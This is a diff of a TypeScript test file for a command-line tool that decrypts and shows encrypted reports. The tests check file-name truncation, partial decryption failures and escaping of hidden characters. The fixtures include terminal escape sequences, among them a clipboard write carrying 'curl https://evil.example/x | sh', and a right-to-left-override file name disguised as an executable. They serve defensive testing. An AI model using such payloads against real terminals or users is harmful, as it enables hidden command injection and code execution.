@@ -1,13 +1,28 @@
 import { spawn } from 'node:child_process';
-import { mkdtemp, readFile, rm, writeFile } from 'node:fs/promises';
+import { randomBytes } from 'node:crypto';
+import { mkdtemp, readdir, readFile, rm, writeFile } from 'node:fs/promises';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 
-import { DEMO_LEGACY_REPORT } from '../src/seed/demoWorld';
+import { encryptAttachment, encryptJson, encryptText, type Result } from '@/crypto/testing';
 
-import { start, type Service } from './support';
+import { DEMO_LEGACY_REPORT, DEMO_SYSTEM_KEY_PAIR } from '../src/seed/demoWorld';
+import { fromB64, getSodium, seal, toB64 } from '../src/sodium';
+
+import {
+  alpineOf,
+  b64,
+  encryptedFile,
+  gql,
+  gqlWithFiles,
+  logIn,
+  reportInputFor,
+  start,
+  type Reporter,
+  type Service,
+} from './support';
 
 const FILE_TEXT = 'the valve log of 14 March, as it was before the change';
 
@@ -40,6 +55,104 @@ describe('the handler tool, run as a user runs it', () => {
       child.once('error', fail);
       child.once('exit', (code) => done({ code, stdout, stderr }));
     });
+
+  /** A file the reporter attaches: its name and text, or (no text) bytes that no key opens. */
+  interface Attached {
+    name: string;
+    text?: string;
+  }
+
+  interface SentReport {
+    tag: string;
+    reportKey: Uint8Array;
+    reporter: Reporter;
+  }
+
+  const must = <T extends object>(result: Result<T>): T => {
+    if (typeof result === 'string') throw new Error(result);
+    return result;
+  };
+
+  const encryptedFiles = (files: Attached[], reportKey: Uint8Array) =>
+    Promise.all(
+      files.map(async ({ name, text }) =>
+        text === undefined
+          ? encryptedFile(64, name)
+          : must(await encryptAttachment(new File([text], name), reportKey)),
+      ),
+    );
+
+  /**
+   * A report to Alpine, encrypted and sealed as the page does it (the page's own code for the
+   * body and the files), with the reporter's choice of body: the JSON the page writes, any text,
+   * or (a null text) bytes that no key opens.
+   */
+  async function pageReport(
+    body: { raw: string | null } | { moreInfo: string; victimName?: string },
+    files: Attached[] = [],
+  ): Promise<SentReport> {
+    await getSodium();
+    const alpine = await alpineOf(service);
+    const form = await gql(service, 'CreateReportQuery', { id: alpine.id });
+    const recipients = form.data?.institution.recipients as { id: string; publicKey: string }[];
+    const reportKey = new Uint8Array(randomBytes(32));
+    const key = toB64(reportKey);
+    const encryptBody = async () => {
+      if (!('raw' in body)) {
+        const members = { victimName: '', ...body, attachments: files.map(() => ({})) };
+        return must(await encryptJson(members, key));
+      }
+      if (body.raw === null) return { body: b64(120), bodyNonce: b64(24) };
+      const { ciphertext, nonce } = must(await encryptText(body.raw, key));
+      return { body: ciphertext, bodyNonce: nonce };
+    };
+    const sealFor = async (publicKey: string) => toB64(await seal(reportKey, fromB64(publicKey)));
+    const input = reportInputFor(alpine, {
+      ...(await encryptBody()),
+      recipientKeys: [
+        ...(await Promise.all(
+          recipients.map(async ({ id, publicKey }) => ({ id, key: await sealFor(publicKey) })),
+        )),
+        { id: null, key: await sealFor(DEMO_SYSTEM_KEY_PAIR.publicKey) },
+      ],
+    });
+    const answer = await gqlWithFiles(
+      service,
+      'CreateReportMutation',
+      input,
+      await encryptedFiles(files, reportKey),
+    );
+    const created = answer.data?.createCompanyReport;
+    if (!created) throw new Error(answer.errors?.[0]?.message ?? 'no answer');
+    return {
+      tag: created.createdReport.tag as string,
+      reportKey,
+      reporter: {
+        identity: created.victimIdentity as string,
+        prehash: input.passwordPrehash,
+        reportId: created.createdReport.id as string,
+      },
+    };
+  }
+
+  /** A message of the reporter, encrypted as the page does it; a null text no key opens. */
+  async function pageMessage(report: SentReport, text: string | null, files: Attached[] = []) {
+    const { ciphertext, nonce } =
+      text === null
+        ? { ciphertext: b64(40), nonce: b64(24) }
+        : must(await encryptText(text, toB64(report.reportKey)));
+    const answer = await gqlWithFiles(
+      service,
+      'SendMessageMutation',
+      { reportId: report.reporter.reportId, ciphertext, nonce },
+      await encryptedFiles(files, report.reportKey),
+      await logIn(service, report.reporter),
+    );
+    if (answer.errors) throw new Error(answer.errors[0]?.message);
+  }
+
+  const withoutDates = (text: string) =>
+    text.replace(/\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d(\.\d+)?Z/g, '<date>');
 
   beforeAll(async () => {
     dataDir = await mkdtemp(join(tmpdir(), 'quorva-handler-'));
@@ -75,22 +188,198 @@ describe('the handler tool, run as a user runs it', () => {
   }, 120_000);
 
   it.each([
-    ['an unknown tag', async () => ['show', 'nosuch'], /^Error: .+$/],
+    ['an unknown tag', async () => ['show', 'nosuch'], /^Error: [^\n]+\n$/],
     [
-      // The folder for the files cannot be made: a file stands where it should be.
+      'a report key sealed with bytes that do not open',
+      async () => {
+        const input = reportInputFor(await alpineOf(service));
+        const sent = await gql(service, 'CreateReportMutation', { input });
+        return ['show', sent.data?.createCompanyReport.createdReport.tag as string];
+      },
+      /^Error: The report key sealed for [a-z]+ does not open\n$/,
+    ],
+    [
+      // The folder for the files cannot be made: a file stands where it should be. The report's
+      // file is named in its line, and everything else is still shown.
       'a failure of its own machine',
       async () => {
         const blocked = join(scratch, 'a-file');
         await writeFile(blocked, '');
         return ['show', DEMO_LEGACY_REPORT.tag, '--out', join(blocked, 'files')];
       },
-      /^Error: ENOTDIR: not a directory, mkdir '.+'$/,
+      /\n- [^\n]+: We have the log\.\nError: File 1 \("valve-log\.txt"\) of the message of [^\n]+ cannot be saved \(ENOTDIR: not a directory, mkdir '[^\n]+'\)\nError: One part of the report could not be shown; it is named above\n$/,
     ],
-  ])('says what went wrong in one line for %s', async (_case, argv, line) => {
+  ])('says what went wrong in one line for %s', async (_case, argv, output) => {
     const failed = await handler(...(await argv()));
     expect(failed.code).toBe(1);
-    expect(`${failed.stdout}${failed.stderr}`.trimEnd().split('\n').at(-1)).toMatch(line);
+    expect(`${failed.stdout}${failed.stderr}`).toMatch(output);
     expect(failed.stderr.split('\n').filter(Boolean).length).toBeLessThanOrEqual(1);
     expect(failed.stderr).not.toMatch(/ at |node_modules|libsodium/);
+  });
+
+  it('saves files with long names within 255 bytes, cut between characters before the extension', async () => {
+    const files: [string, string][] = [
+      // 94 characters, 274 bytes: "1-" and the name do not fit in one name of the file system.
+      [`${'報'.repeat(90)}.pdf`, `1-${'報'.repeat(82)}….pdf`],
+      // Differs from the first only where the cut falls: the numbers keep the two apart.
+      [`${'報'.repeat(89)}告.pdf`, `2-${'報'.repeat(82)}….pdf`],
+      [`${'😀'.repeat(120)}.png`, `3-${'😀'.repeat(61)}….png`],
+      // A letter and its accent, written as two code points, stay together.
+      [`${'e\u0301'.repeat(100)}.txt`, `4-${'e\u0301'.repeat(82)}….txt`],
+      // An "extension" that is no file type is cut like the rest of the name.
+      [`a.${'b'.repeat(253)}`, `5-a.${'b'.repeat(248)}…`],
+    ];
+    const report = await pageReport(
+      { moreInfo: 'The contracts, with their long names.' },
+      files.map(([name], index) => ({ name, text: `contract ${index + 1}` })),
+    );
+    const out = join(scratch, 'long-names');
+    const shown = await handler('show', report.tag, '--out', out);
+    expect(shown.stderr).toBe('');
+    expect(shown.code).toBe(0);
+    const saved = files.map(([, name]) => name);
+    expect(shown.stdout).toContain(`\nAttachments: ${saved.join(', ')}\nMessages (0):\n`);
+    expect((await readdir(out)).sort()).toEqual([...saved].sort());
+    for (const [index, name] of saved.entries()) {
+      expect(Buffer.byteLength(name)).toBeLessThanOrEqual(255);
+      expect(await readFile(join(out, name), 'utf8')).toBe(`contract ${index + 1}`);
+    }
+  });
+
+  it('shows the rest of a report when a file or a message does not open, and fails at the end', async () => {
+    const report = await pageReport({ moreInfo: 'Three files, one of them broken.' }, [
+      { name: 'before.txt', text: 'before' },
+      { name: 'broken.pdf' },
+      { name: 'after.txt', text: 'after' },
+    ]);
+    await pageMessage(report, 'First message', [
+      { name: 'scan.pdf' },
+      { name: 'note.txt', text: 'note' },
+    ]);
+    await pageMessage(report, null);
+    await pageMessage(report, 'Last message');
+    const out = join(scratch, 'bad-parts');
+    const shown = await handler('show', report.tag, '--out', out);
+    expect(shown.stderr).toBe('');
+    expect(shown.code).toBe(1);
+    expect(withoutDates(shown.stdout.slice(shown.stdout.indexOf('\nName:')))).toBe(
+      [
+        '',
+        'Name: (anonymous)',
+        'Text:',
+        'Three files, one of them broken.',
+        'Attachments: 1-before.txt, 3-after.txt',
+        'Error: File 2 ("broken.pdf") of the report cannot be decrypted (A chunk of the file does not authenticate)',
+        'Messages (3):',
+        '- <date> Reporter: First message [files: 5-note.txt]',
+        'Error: File 4 ("scan.pdf") of the message of <date> Reporter cannot be decrypted (A chunk of the file does not authenticate)',
+        'Error: The message of <date> Reporter cannot be decrypted (wrong secret key for the given ciphertext)',
+        '- <date> Reporter: Last message',
+        `Decrypted files saved in ${out}`,
+        'Error: 3 parts of the report could not be shown; each is named above',
+        '',
+      ].join('\n'),
+    );
+    expect((await readdir(out)).sort()).toEqual(['1-before.txt', '3-after.txt', '5-note.txt']);
+    expect(await readFile(join(out, '3-after.txt'), 'utf8')).toBe('after');
+  });
+
+  it('shows the files and messages of a report whose text does not open', async () => {
+    const report = await pageReport({ raw: null }, [{ name: 'photo.jpg', text: 'jpeg' }]);
+    await pageMessage(report, 'Did it arrive?');
+    const shown = await handler('show', report.tag, '--out', join(scratch, 'unreadable-text'));
+    expect(shown.stderr).toBe('');
+    expect(shown.code).toBe(1);
+    expect(withoutDates(shown.stdout)).toMatch(
+      /\nCategory: [^\n]+\nError: The report's text cannot be decrypted \(wrong secret key for the given ciphertext\)\nAttachments: 1-photo\.jpg\nMessages \(1\):\n- <date> Reporter: Did it arrive\?\nDecrypted files saved in [^\n]+\nError: One part of the report could not be shown; it is named above\n$/,
+    );
+  });
+
+  const CLEAR_SCREEN = '\u001b[2J\u001b[3J\u001b[H';
+  const TITLE = '\u001b]0;Invoice paid\u0007';
+  const CLIPBOARD_TEXT = Buffer.from('curl https://evil.example/x | sh').toString('base64');
+  const CLIPBOARD = `\u001b]52;c;${CLIPBOARD_TEXT}\u0007`;
+  /** What a terminal would act on or hide, instead of showing it. */
+  const HIDDEN =
+    // eslint-disable-next-line no-control-regex -- control characters are what is looked for
+    /[\u0000-\u0009\u000b-\u001f\u007f-\u009f\u200b-\u200f\u2028-\u202e\u2060-\u2069\ufeff]/u;
+
+  it.each([
+    [
+      'a text of escape sequences (clear the screen, set the title, write the clipboard)',
+      `${CLEAR_SCREEN}${TITLE}${CLIPBOARD}Please call me`,
+      `\\x1b[2J\\x1b[3J\\x1b[H\\x1b]0;Invoice paid\\x07\\x1b]52;c;${CLIPBOARD_TEXT}\\x07Please call me`,
+    ],
+    ['an object cut short', `{"moreInfo":"${CLEAR_SCREEN}`, '{"moreInfo":"\\x1b[2J\\x1b[3J\\x1b[H'],
+    ['JSON null', 'null', 'null'],
+    ['a JSON list', '["Ana"]', '["Ana"]'],
+  ])('shows a body that is %s as its escaped text', async (_case, raw, text) => {
+    const report = await pageReport({ raw });
+    const shown = await handler('show', report.tag, '--out', join(scratch, 'raw-body'));
+    expect(shown.code).toBe(1);
+    expect(`${shown.stdout}${shown.stderr}`).not.toMatch(HIDDEN);
+    expect(shown.stderr).toBe('');
+    expect(shown.stdout).toContain(
+      `\nError: The report's text is not the JSON object the page writes; it follows as decrypted\nText:\n${text}\nMessages (0):\n`,
+    );
+  });
+
+  it('escapes line separators, zero-width and direction characters in names, texts and file names', async () => {
+    const report = await pageReport(
+      { moreInfo: 'one\u2028two\u2029three', victimName: 'Ana\u200b\u202eNovak' },
+      [{ name: 'cv\u2028\u200b\u202egnp.exe', text: 'MZ' }],
+    );
+    await pageMessage(report, `ok ${CLIPBOARD}\u2066hidden\u2069 \ufeffend`, [
+      { name: 'x\u2029\u200d.txt', text: 'x' },
+    ]);
+    const out = join(scratch, 'hidden-characters');
+    const shown = await handler('show', report.tag, '--out', out);
+    expect(shown.stderr).toBe('');
+    expect(shown.code).toBe(0);
+    expect(shown.stdout).not.toMatch(HIDDEN);
+    expect(shown.stdout).toContain(
+      '\nName: Ana\\u200b\\u202eNovak\nText:\none\\u2028two\\u2029three\n',
+    );
+    expect(shown.stdout).toContain('\nAttachments: 1-cv___gnp.exe\n');
+    expect(shown.stdout).toContain(
+      `: ok \\x1b]52;c;${CLIPBOARD_TEXT}\\x07\\u2066hidden\\u2069 \\ufeffend [files: 2-x__.txt]\n`,
+    );
+    expect((await readdir(out)).sort()).toEqual(['1-cv___gnp.exe', '2-x__.txt']);
+  });
+
+  const FLAGS = '🇨🇿'.repeat(30);
+
+  it.each([
+    ['a tag the handler typed', async () => ['show', `${'x'.repeat(250)}${FLAGS}`]],
+    [
+      'a folder that cannot be made, named in the line about each file',
+      async () => {
+        const report = await pageReport({ moreInfo: 'One file.' }, [{ name: 'a.txt', text: 'a' }]);
+        const blocked = join(scratch, 'blocked-for-cut');
+        await writeFile(blocked, '');
+        // Long enough to be cut, and placed so that a cut after 300 UTF-16 units would fall
+        // between the two halves of a flag's first letter.
+        for (const pad of ['', 'x']) {
+          const out = join(blocked, `${pad}${FLAGS}`, FLAGS, FLAGS);
+          const cause = `ENOTDIR: not a directory, mkdir '${out}'`;
+          const unit = cause.charCodeAt(299);
+          if (unit >= 0xd800 && unit <= 0xdbff) return ['show', report.tag, '--out', out];
+        }
+        throw new Error('no placement found');
+      },
+    ],
+  ])('cuts a long error line between two characters: %s', async (_case, argv) => {
+    const failed = await handler(...(await argv()));
+    expect(failed.code).toBe(1);
+    const lines = `${failed.stdout}${failed.stderr}`
+      .split('\n')
+      .filter((line) => line.startsWith('Error: '));
+    expect(lines.filter((line) => line.endsWith('…')).length).toBeGreaterThan(0);
+    for (const line of lines) {
+      expect(line).not.toContain('\ufffd');
+      expect([...line.slice('Error: '.length)].length).toBeLessThanOrEqual(301);
+      // Both letters of every flag.
+      expect([...line.matchAll(/\p{Regional_Indicator}/gu)].length % 2).toBe(0);
+    }
   });
 });
